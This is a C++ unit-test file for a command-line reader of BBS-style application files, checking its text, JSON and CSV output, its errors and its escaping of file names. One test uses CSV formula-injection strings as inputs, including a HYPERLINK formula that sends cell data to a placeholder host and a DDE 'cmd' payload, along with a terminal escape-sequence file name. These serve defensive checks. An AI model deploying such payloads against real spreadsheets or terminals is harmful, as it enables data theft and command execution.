// The staff's reader, `qxapp --read`: applications written by the form runs read back in all
// three formats, the text layout, broken files, the command line, and random bytes.
#include "staff/reader.h"

#include <csv.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <nlohmann/json.hpp>
#include <random>
#include <string>
#include <vector>

#include "forms/fields.h"
#include "forms/forms.h"
#include "machine/headless.h"
#include "unit/readapps.h"
#include "unit/tempdir.h"

namespace qx {
namespace {

namespace fs = std::filesystem;
using Json = nlohmann::ordered_json;

// The temporary stream closes at the end of the statement, so the bytes are in the file before a
// reader opens it. Binary mode keeps them as given.
void put(const std::string& name, const std::string& bytes) {
  std::ofstream(name, std::ios::binary) << bytes;
}

// Builds a file's bytes: every text is followed by the separator 0xDE, the last one too, so n
// texts give n separators and an empty text is just its separator. {"a", "", "b"} becomes a, DE,
// DE, b, DE.
std::string app(const std::vector<std::string>& texts) {
  std::string s;
  for (const auto& t : texts) s += t + '\xDE';
  return s;
}

// Takes lines ended by '\n' and drops a tail without one, so checking the count also checks that
// the last line was ended. Empty lines are kept.
std::vector<std::string> lines(const std::string& s) {
  std::vector<std::string> v;
  std::size_t start = 0;
  for (std::size_t nl; (nl = s.find('\n', start)) != std::string::npos; start = nl + 1)
    v.push_back(s.substr(start, nl - start));
  return v;
}

// CSV records split by libcsv in strict mode, spaces kept as they are.
std::vector<std::vector<std::string>> splitcsv(const std::string& text) {
  // libcsv calls back through plain function pointers, so the lambdas below can't capture; they
  // reach this state through the void* argument instead.
  struct Acc {
    std::vector<std::vector<std::string>> rows;
    std::vector<std::string> row;
  } acc;
  csv_parser p;
  // Strict parsing stops at a misplaced quote, and CSV_STRICT_FINI makes csv_fini fail on a quoted
  // field left open. Without them malformed output could pass as data.
  csv_init(&p, CSV_STRICT | CSV_STRICT_FINI);
  // By default libcsv trims spaces around unquoted fields. With no byte counted as a space, the
  // texts that begin or end with one can be compared exactly.
  csv_set_space_func(&p, [](unsigned char) { return 0; });
  auto field = [](void* s, std::size_t n, void* a) {
    static_cast<Acc*>(a)->row.emplace_back(static_cast<char*>(s), n);
  };
  auto record = [](int, void* a) {
    auto* acc = static_cast<Acc*>(a);
    acc->rows.push_back(std::move(acc->row));
    // A moved-from vector has no promised content, so it is cleared before the next record's
    // fields are added.
    acc->row.clear();
  };
  // csv_parse returns the bytes it consumed; fewer than it was given means that it stopped at an
  // error.
  EXPECT_EQ(csv_parse(&p, text.data(), text.size(), field, record, &acc), text.size());
  // Hands over a last record that has no line end, so it must run before the rows are used.
  EXPECT_EQ(csv_fini(&p, field, record, &acc), 0);
  csv_free(&p);
  return acc.rows;
}

// The texts of one application from each format.
std::vector<std::string> fromjson(const Json& j) {
  // The ordered JSON type keeps members as they stand in the line, so the values come out in field
  // order and can be compared by position with the texts written.
  std::vector<std::string> v;
  for (const auto& [key, f] : j["fields"].items()) v.push_back(f["value"]);
  return v;
}
// The text format: "  Label  value" lines (telephone numbers in their page layout), then the
// comment lines indented under "Comments". The labels come from the JSON reading.
std::vector<std::string> fromtext(const std::vector<std::string>& ls, const Json& j,
                                  const std::vector<int>& phones) {
  std::vector<std::string> v;
  std::size_t line = 1;
  const auto& fields = j["fields"];
  const std::size_t n = fields.size();
  // The value column depends on the longest label of this application, leaving out the last four
  // fields: these are the comments, which are printed without labels. A site application's longest
  // is "Affiliations (Present)" with 22 characters, so its values start at 2 + 22 + 2 = 26.
  std::size_t longest = 0, i = 0;
  for (const auto& [key, f] : fields.items())
    if (i++ < n - 4) longest = std::max(longest, f["label"].get<std::string>().size());
  i = 0;
  for (const auto& [key, f] : fields.items()) {
    // The "Comments" heading is a line of its own and belongs to no field, so it advances line but
    // not i.
    if (i == n - 4) {
      EXPECT_EQ(ls[line++], "  Comments");
    }
    const std::string l = ls[line++];
    if (i >= n - 4) {
      // An empty comment is an entirely empty line, without the four spaces of indent, and
      // substr(4) would throw on it.
      v.push_back(l.empty() ? "" : l.substr(4));
    } else {
      const std::string label = f["label"];
      const std::size_t at = 2 + longest + 2;
      EXPECT_EQ(l.substr(0, 2 + label.size()), "  " + label);
      // The line of an empty field ends with its label and is shorter than the value column, so
      // the length is tested before cutting.
      std::string value = l.size() > at ? l.substr(at) : "";
      if (std::find(phones.begin(), phones.end(), i) != phones.end() && !value.empty()) {
        std::string digits;
        // These are the digit places of "(555) 012-3456"; the others hold the brackets, the space
        // and the dash. An underscore marks a place not filled, while a space in a digit place was
        // typed and is kept: "(555)  1_-____" gives back "555 1".
        for (int c : {1, 2, 3, 6, 7, 8, 10, 11, 12, 13})
          if (value[c] != '_') digits += value[c];
        value = digits;
      }
      v.push_back(value);
    }
    ++i;
  }
  // Every line must have been used up, so extra output fails as well.
  EXPECT_EQ(line, ls.size());
  return v;
}

// Texts a user might type into every field: full-width texts with quotes, commas and spaces at
// both ends, digits, a yes/no letter, telephone numbers complete and partial, and some fields
// left empty.
std::vector<std::string> typed(const FormField* fields, int n, const char* abbreviation) {
  std::vector<std::string> v;
  for (int i = 0; i < n; ++i) {
    const FormField& f = fields[i];
    // Both ends of the field belong to it, hence the + 1.
    const int width = f.xend - f.xstart + 1;
    std::string t;
    // Leaves the first name and the third of the four comments empty, so that an empty field is
    // tried both among the labelled lines and between two filled comments. This and the two fixed
    // positions after it come before the tests by type and win over them.
    if (i == 1 || i == n - 2)
      t = "";
    else if (i == 6)
      t = "GA";
    else if (i == 9 && abbreviation)
      t = abbreviation;
    else if (f.type == 3)
      t = i % 2 ? "5550123456" : "55501";
    else if (f.type == 5)
      t = "n";
    else if (f.type == 1)
      t = std::string("9 876543210").substr(0, static_cast<std::size_t>(width));
    else {
      // The row of dashes makes the text long enough to be cut to the field's width, and the last
      // character then becomes a space. For i = 0 and a width of 19 the result is a space, 0 "Q",
      // a;b 'c' x- and a space, which needs quoting in CSV and escaping in JSON.
      t = " " + std::to_string(i) + " \"Q\", a;b 'c' x" + std::string(80, '-');
      t.resize(static_cast<std::size_t>(width));
      t.back() = ' ';
    }
    v.push_back(t);
  }
  return v;
}

// One form to play through, with the names the reader must give it: kind in JSON and CSV, title in
// the text heading.
struct Form {
  void (*run)(Pc&);
  const char* kind;
  const char* title;
  int n;
  const FormField* fields;
  const char* abbreviation;  // a free one for the forms that check field 9
};

// Plays each form from queued keys, checks the bytes it saved, then reads that file in the three
// formats and takes the same texts out of each. The JSON reading also supplies the labels and
// column names for checking the other two, so it comes first.
TEST(Reader, ReadsBackWhatEachFormWrote) {
  const Form forms[] = {
      {ansiartapp, "artist", "artist application", artN, artfields.data(), "ZZ"},
      {modapp, "mod_artist", "MOD artist application", modN, modfields.data(), "Q7"},
      {progapp, "programmer", "programmer application", progN, progfields.data(), nullptr},
      {siteapp, "site", "site application", siteN, sitefields.data(), nullptr},
  };
  for (const Form& form : forms) {
    SCOPED_TRACE(form.kind);
    TempDir dir;
    const std::vector<std::string> texts = typed(form.fields, form.n, form.abbreviation);
    HeadlessMachine m;
    Pc pc(m);
    pc.dofade = 0;
    // The whole input is queued before the form runs. Every text, even an empty one, is followed
    // by key 9, Tab, so the number of Tabs equals the number of fields.
    for (const auto& t : texts) {
      m.type(t);
      m.keys({9});
    }
    form.run(pc);
    // Stops here unless there is exactly one file, since the next line takes the first name.
    ASSERT_EQ(dir.names().size(), 1u);
    const std::string name = dir.names()[0];
    // The file itself is compared before the reader is tried, so a failure in writing is not taken
    // for one in reading.
    ASSERT_EQ(slurp(name), app(texts));

    const Result json = qxapp({"--read", "--json", name});
    ASSERT_EQ(json.status, 0) << json.err;
    EXPECT_EQ(json.err, "");
    ASSERT_EQ(lines(json.out).size(), 1u);
    const Json j = Json::parse(json.out);
    EXPECT_EQ(j["file"], name);
    EXPECT_EQ(j["kind"], form.kind);
    EXPECT_EQ(j["status"], "finished");
    EXPECT_EQ(fromjson(j), texts);

    // The text format shows type 3 fields in the page layout, so fromtext() must be told which
    // values to turn back into digits.
    std::vector<int> phones;
    for (int i = 0; i < form.n; ++i)
      if (form.fields[i].type == 3) phones.push_back(i);
    const Result text = qxapp({"--read", name});
    ASSERT_EQ(text.status, 0) << text.err;
    const std::vector<std::string> ls = lines(text.out);
    EXPECT_EQ(ls[0], name + ": finished " + form.title);
    EXPECT_EQ(fromtext(ls, j, phones), texts);

    // The same file given twice must yield one header and two equal records, not a header per
    // file.
    const Result csv = qxapp({"--read", "--csv", name, name});
    ASSERT_EQ(csv.status, 0) << csv.err;
    const auto rows = splitcsv(csv.out);
    ASSERT_EQ(rows.size(), 3u);
    std::vector<std::string> header = {"file", "kind", "status"};
    for (const auto& [key, f] : j["fields"].items()) header.push_back(key);
    header.push_back("works");
    EXPECT_EQ(rows[0], header);
    std::vector<std::string> row = {name, form.kind, "finished"};
    row.insert(row.end(), texts.begin(), texts.end());
    row.push_back("");  // no works
    EXPECT_EQ(rows[1], row);
    EXPECT_EQ(rows[2], row);
  }
}

// Fixes the text output byte for byte for two applications in one call. The column is worked out
// for each: 26 for the site one, 30 for the programmer one, whose longest label has 26 characters.
TEST(Reader, TextLayout) {
  TempDir dir;
  std::vector<std::string> site(siteN);
  site[0] = "mr. x-1";
  site[2] = "17";
  site[3] = "5550123456";
  // Five characters, the fourth a typed space. In the page layout that space fills the first place
  // after the bracketed part, and the five places never reached show as underscores.
  site[4] = "555 1";
  site[7] = "QuoRVaX, \"the best\"";
  // The text's own two spaces come after the indent of four, so the line starts with six.
  site[22] = "  Why not?";
  site[24] = "Third line";
  put("QS-MRX1.APP", app(site));
  std::vector<std::string> prog(progN);
  prog[0] = "Cid";
  prog[9] = "7";
  prog[17] = "120";
  put("QP-.APP", app(prog));
  // A blank line parts the two applications. It follows the empty fourth comment of the first,
  // which makes two empty lines there; nothing is added after the last application, whose four
  // empty comments end the output.
  const Result r = qxapp({"--read", "QS-MRX1.APP", "QP-.APP"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.out,
            "QS-MRX1.APP: finished site application\n"
            "  Handle                  mr. x-1\n"
            "  First Name\n"
            "  Age                     17\n"
            "  Voice Phone             (555) 012-3456\n"
            "  Alt. Phone              (555)  1_-____\n"
            "  City\n"
            "  State\n"
            "  Affiliations (Present)  QuoRVaX, \"the best\"\n"
            "  Affiliations (Past)\n"
            "  Board Name\n"
            "  NUP\n"
            "  Computer Type\n"
            "  Megs Of RAM\n"
            "  HD Space\n"
            "  Monitor Type\n"
            "  Number Of Nodes\n"
            "  Node 1 Number\n"
            "  Node 2 Number\n"
            "  Node 3 Number\n"
            "  Node 4 Number\n"
            "  Node 5 Number\n"
            "  Node 6 Number\n"
            "  Comments\n"
            "      Why not?\n"
            "\n"
            "    Third line\n"
            "\n"
            "\n"
            "QP-.APP: finished programmer application\n"
            "  Handle                      Cid\n"
            "  First Name\n"
            "  Age\n"
            "  Voice Phone\n"
            "  Alt. Phone\n"
            "  City\n"
            "  State\n"
            "  Affiliations (Present)\n"
            "  Affiliations (Past)\n"
            "  QBasic                      7\n"
            "  Turbo Pascal\n"
            "  C\n"
            "  Assembly\n"
            "  VGA's\n"
            "  Loaders\n"
            "  Sound Card Rountines\n"
            "  Years Experience\n"
            "  Number Of Programs Written  120\n"
            "  Strong Points\n"
            "  Weak Points\n"
            "  Comments\n"
            "\n"
            "\n"
            "\n"
            "\n");
}

// The JSON line of one application, byte for byte: no spaces, the members in file order, a
// quote and a backslash in a text escaped.
TEST(Reader, JsonBytes) {
  TempDir dir;
  std::vector<std::string> art(artN);
  art[0] = "\"Q\\X\"";
  art[3] = "5550123";
  art[9] = "ZZ";
  put("QA-QX.APP", app(art));
  const Result r = qxapp({"--read", "--json", "QA-QX.APP"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, R"j({"file":"QA-QX.APP","kind":"artist","status":"finished",)j"
                   R"j("time":null,"via":null,"peer":null,"fields":{)j"
                   R"j("handle":{"label":"Handle","value":"\"Q\\X\""},)j"
                   R"j("first_name":{"label":"First Name","value":""},)j"
                   R"j("age":{"label":"Age","value":""},)j"
                   R"j("voice_phone":{"label":"Voice Phone","value":"5550123"},)j"
                   R"j("alt_phone":{"label":"Alt. Phone","value":""},)j"
                   R"j("city":{"label":"City","value":""},)j"
                   R"j("state":{"label":"State","value":""},)j"
                   R"j("affiliations_present":{"label":"Affiliations (Present)","value":""},)j"
                   R"j("affiliations_past":{"label":"Affiliations (Past)","value":""},)j"
                   R"j("abbreviation":{"label":"Preffered Two Letter Abbreviations For Artwork",)j"
                   R"j("value":"ZZ"},)j"
                   R"j("ansi_experience":{"label":"ANSi Experience","value":""},)j"
                   R"j("vga_experience":{"label":"VGA Experience","value":""},)j"
                   R"j("rip_experience":{"label":"RiP Experience","value":""},)j"
                   R"j("special_themes":{"label":"Special Themes","value":""},)j"
                   R"j("strong_points":{"label":"Strong Points","value":""},)j"
                   R"j("weak_points":{"label":"Weak Points","value":""},)j"
                   R"j("comment_1":{"label":"Comment 1","value":""},)j"
                   R"j("comment_2":{"label":"Comment 2","value":""},)j"
                   R"j("comment_3":{"label":"Comment 3","value":""},)j"
                   R"j("comment_4":{"label":"Comment 4","value":""}},)j"
                   R"j("works":[],"review":null})j"
                   "\n");
}

TEST(Reader, KindsByFieldCountAndLabelsOfEachForm) {
  TempDir dir;
  // Separators alone make a valid application with every field empty; the 20 of them are what
  // tells it is an artist's.
  put("QA-A.APP", std::string(artN, '\xDE'));
  std::vector<std::string> mod(modN);
  mod[9] = "ZZ";
  mod[10] = "y";
  mod[17] = "640";
  put("QM-M.APP", app(mod));
  // Two kinds in one call are fine for JSON, where each line carries its own keys; CSV has one
  // header for all and refuses this.
  const Result r = qxapp({"--read", "--json", "QA-A.APP", "QM-M.APP"});
  ASSERT_EQ(r.status, 0) << r.err;
  const auto ls = lines(r.out);
  ASSERT_EQ(ls.size(), 2u);
  const Json art = Json::parse(ls[0]), m = Json::parse(ls[1]);
  EXPECT_EQ(art["kind"], "artist");
  EXPECT_EQ(art["fields"]["abbreviation"]["label"],
            "Preffered Two Letter Abbreviations For Artwork");
  EXPECT_EQ(art["fields"]["weak_points"]["label"], "Weak Points");
  EXPECT_EQ(m["kind"], "mod_artist");
  EXPECT_EQ(m["fields"]["abbreviation"]["value"], "ZZ");
  EXPECT_EQ(m["fields"]["favored_styles"]["value"], "y");
  EXPECT_EQ(m["fields"]["average_size_kbytes"]["value"], "640");
  EXPECT_EQ(m["fields"]["comment_4"]["label"], "Comment 4");
}

// The kind comes from the number of separators, and the name is just compared with it. The prefix
// matches in either case, and a name without a known prefix, such as renamed.txt, is not warned
// about. The warning leaves the exit status at 0.
TEST(Reader, NamePrefixOfAnotherKindIsOnlyAWarning) {
  TempDir dir;
  put("QA-X.APP", std::string(siteN, '\xDE'));
  put("qs-y.app", std::string(siteN, '\xDE'));
  put("renamed.txt", std::string(progN, '\xDE'));
  const Result r = qxapp({"--read", "QA-X.APP", "qs-y.app", "renamed.txt"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "qxapp: QA-X.APP: warning: named QA-, but holds a site application\n");
  EXPECT_NE(r.out.find("QA-X.APP: finished site application\n"), std::string::npos);
  EXPECT_NE(r.out.find("renamed.txt: finished programmer application\n"), std::string::npos);
}

// A session's answers kept before the end are told by the name's ending, in every format; the
// member and the column come right after the kind.
TEST(Reader, UnfinishedApplicationsByName) {
  TempDir dir;
  fs::create_directory("20261222-174307-k3f9qa");
  const struct {
    std::string name;
    const char* status;
  } files[] = {
      {"20261222-174307-k3f9qa/QS-MRX1-UNFINISHED.APP", "unfinished"},
      {"QS--UNFINISHED.APP", "unfinished"},
      {"qs-ab-unfinished.app", "unfinished"},
      {"QS-MRX1.APP", "finished"},
      {"QS-UNFINISHED.APP.bak", "finished"},
      {"UNFINISHED.APP", "finished"},
  };
  std::vector<std::string> names;
  for (const auto& f : files) {
    put(f.name, std::string(siteN, '\xDE'));
    names.push_back(f.name);
  }
  auto args = [&](const char* format) {
    std::vector<std::string> v = {"--read", format};
    v.insert(v.end(), names.begin(), names.end());
    return v;
  };
  const Result json = qxapp(args("--json")), csv = qxapp(args("--csv")),
               text = qxapp(args("--read"));
  ASSERT_EQ(json.status, 0) << json.err;
  ASSERT_EQ(csv.status, 0) << csv.err;
  ASSERT_EQ(text.status, 0) << text.err;
  const auto jsons = lines(json.out);
  const auto rows = splitcsv(csv.out);
  ASSERT_EQ(jsons.size(), std::size(files));
  ASSERT_EQ(rows.size(), std::size(files) + 1);
  EXPECT_EQ(std::vector<std::string>(rows[0].begin(), rows[0].begin() + 4),
            (std::vector<std::string>{"file", "kind", "status", "handle"}));
  for (std::size_t i = 0; i < std::size(files); ++i) {
    SCOPED_TRACE(files[i].name);
    const Json j = Json::parse(jsons[i]);
    EXPECT_EQ(j["status"], files[i].status);
    std::vector<std::string> keys;
    for (const auto& [key, value] : j.items()) keys.push_back(key);
    EXPECT_EQ(keys,
              (std::vector<std::string>{"file", "kind", "status", "time", "via", "peer", "fields",
                                        "works", "review"}));
    EXPECT_EQ(rows[i + 1][2], files[i].status);
    EXPECT_NE(text.out.find(files[i].name + ": " + files[i].status + " site application\n"),
              std::string::npos);
  }
}

// One broken file beside a good one: its one error line, exit status 1, and the good one
// still read, in every format.
TEST(Reader, BrokenFiles) {
  // The good file comes after the broken one in every call, so finding it in the output shows that
  // the reader went on after the error.
  TempDir dir;
  const std::string site(siteN, '\xDE');
  put("QS-GOOD.APP", site);
  struct Row {
    const char* name;
    std::string bytes;  // the file's bytes; the rows without any make their file below
    const char* error;
  };
  // Offsets count from 0 over the whole file, separators included. In esc.APP "ab" and its
  // separator take 0 to 2, so the escape byte is at 3, in the second field. The rows on a field's
  // content hold a valid number of separators, 20, 22 or 26, so that they get past the count to
  // the check they are meant for.
  const Row rows[] = {
      {"missing.APP", "", "No such file or directory"},
      {"QS-GOOD.APP/x", "", "Not a directory"},
      {"adir", "", "no applications in this folder"},
      {"fifo", "", "not a regular file"},
      {"empty.APP", "", "empty file, not an application"},
      {"huge.APP", "", "1073741824 bytes, too large for an application (at most 808)"},
      {"long.APP", std::string(809, 'x'), "809 bytes, too large for an application (at most 808)"},
      {"text.APP", "Handle: mr. x\n",
       "0 field separators (byte 222); an application has 20, 22, 24 or 26"},
      {"count.APP", std::string(25, '\xDE'),
       "25 field separators (byte 222); an application has 20, 22, 24 or 26"},
      {"one.APP", "abc\xDE", "1 field separator (byte 222); an application has 20, 22, 24 or 26"},
      {"tail.APP", site + "abc", "3 bytes after the last field separator (byte 222)"},
      {"esc.APP", "ab\xDE\x1B[2J" + std::string(25, '\xDE'),
       "first_name: byte 0x1B at offset 3 is not printable"},
      {"del.APP", std::string(22, '\xDE') + "ok\x7F" + std::string(4, '\xDE'),
       "comment_1: byte 0x7F at offset 24 is not printable"},
      {"high.APP", std::string(5, '\xDE') + "S\xE3o Paulo" + std::string(15, '\xDE'),
       "city: byte 0xE3 at offset 6 is not printable"},
      {"handle.APP", std::string(20, 'h') + std::string(26, '\xDE'),
       "handle: 20 characters, more than the field's 19"},
      {"phone.APP", std::string(3, '\xDE') + "55501234567" + std::string(23, '\xDE'),
       "voice_phone: 11 characters, more than the field's 10"},
      {"yesno.APP", std::string(10, '\xDE') + "yn" + std::string(12, '\xDE'),
       "favored_styles: 2 characters, more than the field's 1"},
      {"age.APP", std::string(2, '\xDE') + "x" + std::string(24, '\xDE'),
       "age: 'x' at offset 2 is not a digit or space"},
      {"ram.APP", std::string(12, '\xDE') + "1G" + std::string(14, '\xDE'),
       "megs_of_ram: 'G' at offset 13 is not a digit or space"},
      {"dressed.APP", std::string(3, '\xDE') + "(555)01234" + std::string(23, '\xDE'),
       "voice_phone: '(' at offset 3 is not a digit or space"},
      {"node.APP", std::string(16, '\xDE') + "555-0123" + std::string(10, '\xDE'),
       "node_1_number: '-' at offset 19 is not a digit or space"},
      {"maybe.APP", std::string(10, '\xDE') + "x" + std::string(12, '\xDE'),
       "favored_styles: 'x' at offset 10 is not y, Y, n or N"},
  };
  fs::create_directory("adir");
  // A pipe with no writer would block a plain open for reading, so the reader has to notice what
  // it is without waiting on it.
  ASSERT_EQ(mkfifo("fifo", 0600), 0);
  put("empty.APP", "");
  put("huge.APP", "");
  fs::resize_file("huge.APP", 1u << 30);  // sparse: refused by its size, never read
  // Rows without bytes are passed over: their file was made above, or, as for missing.APP, must
  // not exist.
  for (const Row& row : rows)
    if (!row.bytes.empty()) put(row.name, row.bytes);
  for (const Row& row : rows)
    for (const char* format : {"--read", "--json", "--csv"}) {
      SCOPED_TRACE(std::string(row.name) + " " + format);
      const Result r = qxapp({"--read", format, row.name, "QS-GOOD.APP"});
      EXPECT_EQ(r.status, 1);
      EXPECT_EQ(r.err, std::string("qxapp: ") + row.name + ": " + row.error + "\n");
      EXPECT_NE(r.out.find("QS-GOOD.APP"), std::string::npos);
    }
}

// Root reads every file, so there the reader runs in a child that has become nobody.
TEST(Reader, UnreadableFile) {
  TempDir dir;
  // Lets other users pass through the folder without listing it. Otherwise the child, once it is
  // nobody, could be refused by the folder and not by the file this test is about.
  fs::permissions(dir.path, fs::perms::owner_all | fs::perms::others_exec);
  put("QS-NO.APP", std::string(siteN, '\xDE'));
  fs::permissions("QS-NO.APP", fs::perms::none);
  int fds[2];
  ASSERT_EQ(pipe(fds), 0);
  const pid_t pid = fork();
  // The child leaves through _exit on every path, so it never returns into the test framework and
  // doesn't run TempDir's destructor on the folder the parent is still using.
  if (pid == 0) {
    // The group is changed first, because after setuid the process no longer has the right to do
    // it. Exit status 3 marks a failed set-up or report, as distinct from what the reader
    // returned.
    if (geteuid() == 0 && (setgid(65534) != 0 || setuid(65534) != 0)) _exit(3);
    const Result r = qxapp({"--read", "QS-NO.APP"});
    const std::string report = std::to_string(r.status) + " " + r.err;
    _exit(write(fds[1], report.data(), report.size()) < 0 ? 3 : 0);
  }
  // While the parent held the writing end, read() would wait for ever if the child ended without a
  // report.
  close(fds[1]);
  char buf[200];
  // One read is enough: the report is a single short write, well below the buffer's size.
  const ssize_t n = read(fds[0], buf, sizeof buf);
  close(fds[0]);
  int wstatus = 0;
  waitpid(pid, &wstatus, 0);
  // Zero means that the child exited by itself with status 0; a signal or a status of 3 gives
  // something else.
  ASSERT_EQ(wstatus, 0);
  EXPECT_EQ(std::string(buf, n > 0 ? static_cast<std::size_t>(n) : 0),
            "1 qxapp: QS-NO.APP: Permission denied\n");
}

// A spreadsheet takes a cell that begins with = + - @ (or a tab or CR before one) as a formula:
// by default such a cell gets a leading ', while --csv-exact and JSON keep the bytes.
TEST(Reader, CsvCellsNeverStartAFormula) {
  TempDir dir;
  // The last four are left as they are: a leading ' gets no second one, a space before the = is
  // not guarded, nor is a = further on, and an empty cell stays empty.
  const struct {
    std::string text, cell;
  } cells[] = {
      {"=HYPERLINK(\"http://e.example/?\"&C2&D2,\"open\")",
       "'=HYPERLINK(\"http://e.example/?\"&C2&D2,\"open\")"},
      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"-= QuoRVaX =-", "'-= QuoRVaX =-"},
      {"'quoted", "'quoted"},
      {" =1+1", " =1+1"},
      {"a=1", "a=1"},
      {"", ""},
  };
  std::vector<std::string> names;
  for (const auto& c : cells) {
    std::vector<std::string> site(siteN);
    site[5] = c.text;  // City
    names.push_back("QS-" + std::to_string(names.size()) + ".APP");
    put(names.back(), app(site));
  }
  // The tab and CR cases come in through file names, which also shows that the file column is
  // guarded like the fields.
  const std::string tabbed = "\t=1+1.APP", returned = "\r@x.APP", formula = "=1+1.APP";
  for (const std::string& name : {tabbed, returned, formula}) {
    put(name, std::string(siteN, '\xDE'));
    names.push_back(name);
  }
  auto args = [&](std::vector<std::string> v) {
    v.insert(v.end(), names.begin(), names.end());
    return v;
  };
  const Result guarded = qxapp(args({"--read", "--csv"}));
  const Result exact = qxapp(args({"--read", "--csv", "--csv-exact"}));
  const Result json = qxapp(args({"--read", "--json"}));
  ASSERT_EQ(guarded.status, 0) << guarded.err;
  ASSERT_EQ(exact.status, 0) << exact.err;
  ASSERT_EQ(json.status, 0) << json.err;
  const auto g = splitcsv(guarded.out), e = splitcsv(exact.out);
  const auto js = lines(json.out);
  ASSERT_EQ(g.size(), names.size() + 1);
  ASSERT_EQ(e.size(), names.size() + 1);
  ASSERT_EQ(js.size(), names.size());
  EXPECT_EQ(g[0], e[0]);
  for (std::size_t i = 0; i < std::size(cells); ++i) {
    SCOPED_TRACE(cells[i].text);
    // Row 0 is the header, and three columns (file, kind, status) stand before the fields, so
    // City, field 5, is column 8.
    EXPECT_EQ(g[i + 1][3 + 5], cells[i].cell);
    EXPECT_EQ(e[i + 1][3 + 5], cells[i].text);
    EXPECT_EQ(Json::parse(js[i])["fields"]["city"]["value"], cells[i].text);
  }
  // The three named files were added after the nine cell files, so their records start one past
  // that number.
  const std::size_t files = std::size(cells);
  EXPECT_EQ(g[files + 1][0], "'" + tabbed);
  EXPECT_EQ(g[files + 2][0], "'" + returned);
  EXPECT_EQ(g[files + 3][0], "'" + formula);
  EXPECT_EQ(e[files + 1][0], tabbed);
  EXPECT_EQ(e[files + 3][0], formula);
}

// The first file settles the kind. Later files of another kind get an error line each and make the
// exit status 1, but the reader goes on, so QS-C.APP after the first mismatch is still in the
// output.
TEST(Reader, CsvTakesOneKindACall) {
  TempDir dir;
  put("QS-A.APP", std::string(siteN, '\xDE'));
  put("QA-B.APP", std::string(artN, '\xDE'));
  put("QS-C.APP", std::string(siteN, '\xDE'));
  put("QM-D.APP", std::string(modN, '\xDE'));
  const Result r = qxapp({"--read", "--csv", "QS-A.APP", "QA-B.APP", "QS-C.APP", "QM-D.APP"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err,
            "qxapp: QA-B.APP: an artist application; --csv began with site ones\n"
            "qxapp: QM-D.APP: a MOD artist application; --csv began with site ones\n");
  const auto rows = splitcsv(r.out);
  ASSERT_EQ(rows.size(), 3u);
  EXPECT_EQ(rows[1][0], "QS-A.APP");
  EXPECT_EQ(rows[2][0], "QS-C.APP");
}

// JSON and CSV carry a file's exact name, so a script can open it: JSON any UTF-8 as it is, its
// escapes for controls, and a byte that is not UTF-8 as \udcXX. Text output and error lines show
// it escaped, so no name can send a control sequence to the terminal.
TEST(Reader, FileNames) {
  TempDir dir;
  const struct {
    std::string name;
    const char* json;   // the name as the JSON line holds it
    const char* shown;  // on the terminal
  } names[] = {
      {"QS-\x1B]2;owned\x07\\.APP", R"("QS-\u001b]2;owned\u0007\\.APP")",
       R"(QS-\x1B]2;owned\x07\\.APP)"},
      {"\\x41.APP", R"("\\x41.APP")", R"(\\x41.APP)"},
      {"Jos\xC3\xA9 \xE2\x82\xAC\xF0\x9F\x98\x80.APP",
       "\"Jos\xC3\xA9 \xE2\x82\xAC\xF0\x9F\x98\x80.APP\"",
       R"(Jos\xC3\xA9 \xE2\x82\xAC\xF0\x9F\x98\x80.APP)"},
      {"tab\there\nnl\r.APP", R"("tab\there\nnl\r.APP")", R"(tab\x09here\x0Anl\x0D.APP)"},
      {"\xFF\xC3.APP", R"("\udcff\udcc3.APP")", R"(\xFF\xC3.APP)"},
      // an overlong slash, a surrogate, a code above U+10FFFF, a character cut short
      {"\xC0\xAF\xED\xA0\x80\xF4\x90\x80\x80\xE2\x82",
       R"("\udcc0\udcaf\udced\udca0\udc80\udcf4\udc90\udc80\udc80\udce2\udc82")",
       R"(\xC0\xAF\xED\xA0\x80\xF4\x90\x80\x80\xE2\x82)"},
  };
  for (const auto& n : names) {
    SCOPED_TRACE(n.shown);
    put(n.name, std::string(siteN, '\xDE'));
    // The second name, with an x added, does not exist, so each call shows the name both in the
    // output and in an error line.
    const Result text = qxapp({"--read", n.name, n.name + "x"});
    const Result json = qxapp({"--read", "--json", n.name, n.name + "x"});
    const Result csv = qxapp({"--read", "--csv", "--csv-exact", n.name, n.name + "x"});
    const std::string missing = std::string("qxapp: ") + n.shown + "x: No such file or directory\n";
    for (const Result* r : {&text, &json, &csv}) {
      EXPECT_EQ(r->status, 1);
      EXPECT_EQ(r->err, missing);
    }
    // rfind with position 0 matches at the start or not at all.
    EXPECT_EQ(text.out.rfind(n.shown + std::string(": finished site application\n"), 0), 0u);
    EXPECT_EQ(json.out.rfind(std::string(R"({"file":)") + n.json + R"(,"kind":)", 0), 0u)
        << json.out.substr(0, 80);
    if (std::string_view(n.json).find("\\udc") == std::string_view::npos) {
      EXPECT_EQ(Json::parse(lines(json.out).at(0))["file"], n.name);  // a parser takes it whole
    }
    // CSV output is left out, since it carries a name's control bytes as they are. The unsigned
    // type lets the UTF-8 bytes of the JSON lines pass as being above 32.
    for (unsigned char c : text.out + json.out + text.err) EXPECT_TRUE(c >= 32 || c == '\n') << +c;
    EXPECT_EQ(splitcsv(csv.out).at(1).at(0), n.name);
  }
}

TEST(Reader, CommandLine) {
  struct Row {
    std::vector<std::string> args;
    int status;
    const char* err;
  };
  // Status 2 is a mistake in the command line and comes with the hint to --help; status 1 is a
  // file that could not be read. After "--" the argument -j is a file's name, and a lone "-" is
  // one too, not the standard input.
  const Row rows[] = {
      {{"--read"}, 2, "qxapp: --read needs at least one FILE\nTry 'qxapp --help'.\n"},
      {{"--read", "--json", "--csv", "x"},
       2,
       "qxapp: --json and --csv cannot be used together\nTry 'qxapp --help'.\n"},
      {{"--read", "-j", "x"}, 2, "qxapp: unknown option '-j'\nTry 'qxapp --help'.\n"},
      {{"--csv", "x"}, 2, "qxapp: --csv goes with --read\nTry 'qxapp --help'.\n"},
      {{"--read", "--csv-exact", "x"},
       2,
